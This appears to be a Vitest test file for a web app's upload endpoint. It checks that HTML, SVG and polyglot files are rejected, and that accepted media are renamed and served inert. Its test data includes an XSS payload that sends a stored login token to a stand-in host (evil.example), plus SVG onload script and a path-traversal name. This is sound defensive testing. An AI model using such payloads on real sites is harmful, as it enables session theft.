// @vitest-environment node
import { writeFileSync } from 'node:fs'
import { join } from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { FastifyInstance } from 'fastify'
import { buildServer } from '../app.ts'
import { signIn } from '../lib/test-kit.ts'
import { NOT_MEDIA, UPLOAD_CSP } from './files.ts'

let app: FastifyInstance
let auth: string

beforeAll(async () => {
  app = await buildServer({ test: true })
  auth = await signIn(app, '13800000003')
})
afterAll(async () => { await app.close() })

const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52])
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46, 0])
const WEBM = Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 0x01])
const SCRIPT = '<script>fetch("//evil.example/?t="+parent.localStorage.token)</script>'
const HTML = `<!doctype html><html><body>${SCRIPT}</body></html>`
const SVG = `<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)">${SCRIPT}</svg>`

function multipart(filename: string, content: Buffer | string, type = 'image/png', field = 'file') {
  const boundary = '----qlupload'
  const payload = Buffer.concat([
    Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${field}"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`),
    Buffer.from(content),
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ])
  return { payload, headers: { 'content-type': `multipart/form-data; boundary=${boundary}`, authorization: auth } }
}

const upload = (filename: string, content: Buffer | string, type?: string) =>
  app.inject({ method: 'POST', url: '/QingliClass/files/upload', ...multipart(filename, content, type) })

describe('hostile uploads', () => {
  it.each([
    ['an HTML page', 'steal.html', HTML, 'text/html'],
    ['an HTM page', 'steal.htm', HTML, 'text/html'],
    ['an SVG with script', 'face.svg', SVG, 'image/svg+xml'],
    ['HTML named as a picture', 'steal.png', HTML, 'image/png'],
    ['SVG named as a picture', 'face.jpg', SVG, 'image/jpeg'],
    ['HTML behind a byte-order mark', 'steal.png', `\uFEFF${HTML}`, 'image/png'],
    ['a PNG head with an HTML name', 'steal.html', Buffer.concat([PNG, Buffer.from(HTML)]), 'image/png'],
    ['a PNG head with an SVG name', 'x.svg', Buffer.concat([PNG, Buffer.from(SVG)]), 'image/svg+xml'],
    ['a picture under a double name', 'a.png.html', PNG, 'image/png'],
    ['a script without a name', '', 'alert(1)', 'application/javascript'],
    ['an empty file', 'a.png', '', 'image/png'],
  ])('refuses %s and keeps nothing', async (_name, filename, content, type) => {
    const before = app.ctx.db.uploads.length
    const r = await upload(filename, content, type)
    expect(r.statusCode).toBe(400)
    expect(r.json().message).toBe(NOT_MEDIA)
    expect(app.ctx.db.uploads.length).toBe(before)
  })

  it.each([
    ['a PNG with HTML after its head', 'a.png', Buffer.concat([PNG, Buffer.from(HTML)]), 'png', 'image/png'],
    ['a GIF with script after its head', 'b.gif', Buffer.from(`GIF89a${SCRIPT}`), 'gif', 'image/gif'],
    ['a JPEG named as a video', 'c.webm', JPEG, 'jpg', 'image/jpeg'],
    ['a WebM recording', 'clip.webm', WEBM, 'webm', 'video/webm'],
    ['an MP4 clip', 'clip.mp4', Buffer.from('\0\0\0\x18ftypmp42\0\0\0\0', 'latin1'), 'mp4', 'video/mp4'],
    ['an MP3 sound', 'song.mp3', Buffer.from('ID3\x04\0\0\0\0\0\0', 'latin1'), 'mp3', 'audio/mpeg'],
    ['a picked picture without a name', 'blob', PNG, 'png', 'image/png'],
  ])('stores %s under our name for its content, served inert', async (_name, filename, content, ext, type) => {
    const r = await upload(filename, content)
    expect(r.statusCode).toBe(200)
    const { filePath } = r.json().data
    expect(filePath).toMatch(new RegExp(`^upload/\\d+-[0-9a-f]{12}\\.${ext}$`))
    const served = await app.web.inject(`/images/${filePath}`)
    expect(served.statusCode).toBe(200)
    expect(served.headers['content-type']).toBe(type)
    expect(served.headers['x-content-type-options']).toBe('nosniff')
    expect(served.headers['content-security-policy']).toBe(UPLOAD_CSP)
    expect(served.rawPayload.equals(Buffer.from(content))).toBe(true)
    // the app's own origin never serves it
    expect((await app.inject(`/images/${filePath}`)).statusCode).toBe(404)
  })

  it('serves no file of the upload folder that the server did not name', async () => {
    writeFileSync(join(app.ctx.uploadDir, '1700000000000-aaaaaaaaaaaa.html'), HTML)
    writeFileSync(join(app.ctx.uploadDir, 'old.svg'), SVG)
    for (const name of ['1700000000000-aaaaaaaaaaaa.html', 'old.svg', '..%2fapp.ts']) {
      expect((await app.web.inject(`/images/upload/${name}`)).statusCode, name).toBe(404)
    }
  })
})

describe('malformed multipart bodies', () => {
  const send = (payload: string | Buffer, contentType: string) =>
    app.inject({ method: 'POST', url: '/QingliClass/files/upload', payload, headers: { 'content-type': contentType, authorization: auth } })

  it.each([
    ['no boundary', () => send(multipart('a.png', PNG).payload, 'multipart/form-data')],
    ['a part cut short', () => send(multipart('a.png', PNG).payload.subarray(0, 120), 'multipart/form-data; boundary=----qlupload')],
    ['a body that ends inside its closing boundary', () => send(multipart('a.png', PNG).payload.subarray(0, 132), 'multipart/form-data; boundary=----qlupload')],
    ['a boundary that never appears', () => send('just text', 'multipart/form-data; boundary=nothere')],
    ['no file part', () => send('------qlupload--\r\n', 'multipart/form-data; boundary=----qlupload')],
  ])('answers 400 for %s', async (_name, run) => {
    const before = app.ctx.db.uploads.length
    const r = await run()
    expect(r.statusCode).toBe(400)
    expect(r.json().code).toBe(400)
    expect(app.ctx.db.uploads.length).toBe(before)
  })
})
